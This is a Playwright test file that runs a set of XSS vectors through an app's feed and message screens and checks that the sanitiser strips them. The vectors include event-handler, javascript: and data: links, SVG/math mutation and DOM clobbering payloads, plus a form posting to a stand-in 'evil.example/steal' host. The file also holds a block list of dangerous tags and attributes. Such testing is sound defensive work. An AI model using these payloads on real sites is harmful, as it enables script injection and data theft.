// Hostile markup through every rich-text sink in Chromium: feed titles and descriptions on the blog,
// promotions and news screens, and the messages' texts. With alert, confirm and print trapped and
// window.__pwned as the canary, nothing may run, no policy violation may fire, and no on* attribute,
// active element or address other than http(s) may survive. The shared security fixture set runs too
// when it is present beside the repository (it is never copied into it).

import { existsSync, readFileSync } from "node:fs";
import { dirname, join } from "node:path";
import { fileURLToPath } from "node:url";
import type { Page } from "@playwright/test";
import type { ScreenName } from "../src/app/navigation/pageIds";
import { collectErrors, dismissBanners, openScreen, startApp } from "./app";
import { setFeed } from "./feedContent";
import { expect, type Sim, test } from "./sim";

/**
 * Worked out from this module's own place, so the folder the tests are started from does not
 * matter.
 */
const repoRoot = join(dirname(fileURLToPath(import.meta.url)), "..");
const SHARED_PAYLOADS = join(repoRoot, "..", "shared", "security", "xss-payloads.json");

/**
 * Used as the left side of an assignment. Many vectors assign a value of their own, such as 'svg'
 * or 'form', so a failed check tells which piece of markup ran.
 */
const CANARY = "window.__pwned";
/** Our own vectors, one or two per class. */
const VECTORS: [string, string][] = [
  ["event handler", `<img src="x" onerror="${CANARY}='img'"><div onmouseover="${CANARY}='hover'">hover</div>`],
  ["event handler on body", `<body onload="${CANARY}='body'"><p>x</p></body>`],
  ["script element", `<script>${CANARY}='script'</script>`],
  ["javascript: link", `<a href="javascript:${CANARY}='js'">tap</a>`],
  ["javascript: link, entity-encoded", `<a href="&#106;avascript&#58;${CANARY}='js2'">tap</a>`],
  ["data: link", `<a href="data:text/html,&lt;script&gt;${CANARY}='data'&lt;/script&gt;">tap</a>`],
  ["data: picture", `<img src="data:image/svg+xml,&lt;svg onload=&quot;${CANARY}='svgdata'&quot;/&gt;">`],
  ["svg", `<svg onload="${CANARY}='svg'"><a href="javascript:${CANARY}='svga'"><text>x</text></a></svg>`],
  ["svg mutation", `<svg></p><style><a id="</style><img src=x onerror=${CANARY}='svgmut'>">`],
  ["math mutation", `<math><mtext><table><mglyph><style><img src=x onerror=${CANARY}='math'>`],
  ["DOM clobbering", '<form id="app"><input name="f7"></form><img name="getElementById"><a id="panel-name">x</a>'],
  [
    "form",
    `<form action="https://evil.example/steal"><input name="pin"><button formaction="javascript:${CANARY}='form'">Go</button></form>`,
  ],
  ["iframe", `<iframe src="javascript:${CANARY}='iframe'"></iframe><iframe srcdoc="<script>${CANARY}=1</script>">`],
  [
    "styles",
    `<style>@import "https://evil.example/x.css";</style><p style="background:url('https://evil.example/bg.png')">s</p>`,
  ],
  ["noscript breakout", `<noscript><p title="</noscript><img src=x onerror=${CANARY}='noscript'>">`],
  ["template", `<template><img src=x onerror="${CANARY}='template'"></template>`],
  ["object and embed", `<object data="javascript:${CANARY}=1"></object><embed src="javascript:${CANARY}=1">`],
];

/**
 * Only `payload` is verified when the file is read; `title` is taken on trust and not used in the
 * tests below.
 */
interface Payload {
  title: string;
  payload: string;
}

/**
 * A missing file, or one without a `payloads` array, gives an empty list, and the loop at the end
 * then adds no tests. Entries whose payload is not a string are dropped, null entries included.
 */
function sharedPayloads(): Payload[] {
  if (!existsSync(SHARED_PAYLOADS)) return [];
  const data = JSON.parse(readFileSync(SHARED_PAYLOADS, "utf8")) as { payloads?: unknown };
  return Array.isArray(data.payloads)
    ? data.payloads.filter((p): p is Payload => typeof (p as Payload)?.payload === "string")
    : [];
}

const CARD_FEEDS: [string, ScreenName][] = [
  ["blogfeed", "blog"],
  ["promotionsfeed", "promotions"],
  ["newsfeed", "news"],
];

async function trap(page: Page): Promise<void> {
  // Installed as an init script, so the traps are in place before any script of the page. It
  // affects later loads only, which is why `trap` must be called before `startApp`.
  await page.addInitScript(() => {
    const w = window as unknown as Record<string, unknown>;
    for (const name of ["alert", "confirm", "print", "prompt"]) {
      // Besides recording its name, the replacement keeps a native dialog from blocking the page.
      w[name] = () => {
        w.__pwned = name;
      };
    }
    // Links that survive open through the in-app browser, which is window.open on the web.
    const opened: string[] = [];
    // The window property and the local name are the same array, so addresses pushed later can be
    // read from the tests.
    w.__opened = opened;
    // Returning null opens no page: the address is noted for checking and nothing is loaded from
    // it.
    window.open = (url?: string | URL) => {
      opened.push(String(url));
      return null;
    };
  });
}

/** Everything in the page's feed content that must not be there, as readable findings. */
async function findings(page: Page): Promise<string[]> {
  // The function is sent to the browser and cannot see this module's names, so its helpers are
  // defined inside it.
  return page.evaluate(() => {
    const out: string[] = [];
    // Strict on purpose: the scheme must be written out, in either case. A relative address such
    // as "x", or one starting with "//", counts as a finding.
    const web = (v: string) => /^https?:\/\//i.test(v.trim());
    // Only containers of feed content are searched, because the app's own markup around them may
    // rightly use buttons, ids and styles.
    const roots = document.querySelectorAll(
      ".view-main .feed-title, .view-main .feed-date, .view-main .feed-body, .view-main .message-entry",
    );
    for (const root of roots) {
      for (const el of root.querySelectorAll("*")) {
        // HTML elements report their tag name in capitals and SVG elements in the case written, so
        // both are brought to lower case before matching.
        const tag = el.tagName.toLowerCase();
        if (
          /^(script|style|iframe|frame|form|input|button|textarea|select|object|embed|svg|math|template|link|meta|base)$/.test(
            tag,
          )
        ) {
          out.push(`<${tag}> survived`);
        }
        for (const attr of el.attributes) {
          const name = attr.name.toLowerCase();
          if (name.startsWith("on")) out.push(`${tag}[${name}] survived`);
          // `id` and `name` are listed because browsers expose elements carrying them as
          // properties of window or document, where they can hide what the app's code expects to
          // find.
          if (name === "style" || name === "id" || name === "name" || name === "srcdoc" || name === "formaction") {
            out.push(`${tag}[${name}] survived`);
          }
          if (/^(href|src|action|data|xlink:href|poster|background)$/.test(name) && !web(attr.value)) {
            out.push(`${tag}[${name}="${attr.value.slice(0, 40)}"] is not http(s)`);
          }
        }
      }
    }
    return out;
  });
}

/** Hover, focus and tap everything that was rendered, so that any surviving handler or link fires. */
async function poke(page: Page): Promise<void> {
  await page.evaluate(() => {
    for (const el of document.querySelectorAll<HTMLElement>(".view-main .feed-body *, .view-main .feed-title")) {
      for (const type of ["mouseover", "mouseenter", "focus", "animationstart"]) {
        // A handler attribute runs for scripted events as well, so no real pointer is needed.
        // Bubbling also reaches handlers on the elements around the target.
        el.dispatchEvent(new Event(type, { bubbles: true }));
      }
      el.click();
    }
  });
  // Some effects arrive later, such as the error event of a picture that fails to load; the canary
  // is read only after this pause.
  await page.waitForTimeout(200);
}

/**
 * An untouched canary is undefined; it is turned into null so that the checks have one value to
 * expect.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned ?? null);
const opened = (page: Page) => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);

async function runThroughSinks(page: Page, sim: Sim, payloads: string[], label: string): Promise<void> {
  // The same markup fills the title, the description and the date, as each is put on the screen.
  // The link stays an ordinary http address, so opening an item by itself breaks no rule.
  const items = payloads.map((p, i) => ({
    link: `${sim.baseURL}/site/item/${i}`,
    title: p,
    description: p,
    pubDate: p,
  }));
  for (const [feed] of CARD_FEEDS) await setFeed(sim, feed, items);
  await setFeed(
    sim,
    "messages",
    payloads.map((p) => ({ title: p, message: p, messageDate: "2016-09-05 14:03:00" })),
  );
  // The three card feeds and the messages go through one loop; only the screen name is used here,
  // the feeds having been filled above.
  for (const [, screen] of [...CARD_FEEDS, ["messages", "ondira_messages"] as const]) {
    const shown = await openScreen(page, screen as ScreenName);
    const rows = shown.locator(screen === "ondira_messages" ? ".message-entry" : ".feed-card");
    // The row count proves that the item was really rendered. Had the app dropped it, the empty
    // findings below would pass over nothing.
    await expect(rows, `${label} on ${screen}`).toHaveCount(payloads.length);
    // Poking comes before the checks, so that they also cover what a surviving handler does or
    // adds.
    await poke(page);
    expect(await findings(page), `${label} on ${screen}`).toEqual([]);
    expect(await pwned(page), `${label} on ${screen}`).toBeNull();
    // The list grows from screen to screen within one test, so addresses opened earlier are simply
    // checked again.
    for (const url of await opened(page)) expect(url).toMatch(/^https?:\/\//);
    await openScreen(page, "index");
  }
}

test.describe("hostile markup in every rich-text sink", () => {
  // One test per vector gives each a fresh page, so a canary set by one cannot be blamed on the
  // next.
  for (const [kind, vector] of VECTORS) {
    test(kind, async ({ page, sim, guard }) => {
      const errors = collectErrors(page);
      await trap(page);
      await startApp(page);
      await dismissBanners(page);
      await runThroughSinks(page, sim, [vector], kind);
      expect(guard.violations).toEqual([]);
      expect(guard.foreignRequests).toEqual([]);
      expect(errors).toEqual([]);
    });
  }

  const shared = sharedPayloads();
  const BATCH = 40;
  // Grouped to avoid a page start per payload. With 95 payloads the tests cover 1–40, 41–80 and
  // 81–95.
  for (let start = 0; start < shared.length; start += BATCH) {
    const batch = shared.slice(start, start + BATCH);
    test(`shared fixture payloads ${start + 1}–${start + batch.length} of ${shared.length}`, async ({
      page,
      sim,
      guard,
    }) => {
      // A full batch puts 40 items on each of four screens and pokes at their content, so the time
      // limit is raised to two minutes.
      test.setTimeout(120_000);
      const errors = collectErrors(page);
      await trap(page);
      await startApp(page);
      await dismissBanners(page);
      await runThroughSinks(
        page,
        sim,
        batch.map((p) => p.payload),
        `payloads ${start + 1}–${start + batch.length}`,
      );
      expect(guard.violations).toEqual([]);
      expect(guard.foreignRequests).toEqual([]);
      expect(errors).toEqual([]);
    });
  }
});
